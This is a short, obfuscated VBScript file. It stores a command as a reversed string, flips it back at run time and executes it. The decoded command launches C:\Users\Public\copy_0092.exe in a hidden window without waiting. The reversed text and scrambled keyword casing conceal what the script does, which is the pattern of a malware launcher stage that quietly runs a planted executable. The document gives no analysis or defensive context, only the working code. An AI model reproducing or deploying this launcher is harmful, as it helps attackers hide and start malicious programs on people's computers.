dIM zQ, kR, mW
zQ = "eslaF ,0 ,""exe.2900_ypoc\cilbuP\sresU\:C"" nuR.)""llehS.tpircSW""(tcejbOetaerC"
kR = ""
For mW = Len(zQ) To 1 Step -1
  kR = kR & Mid(zQ, mW, 1)
Next
eXeCuTe kR
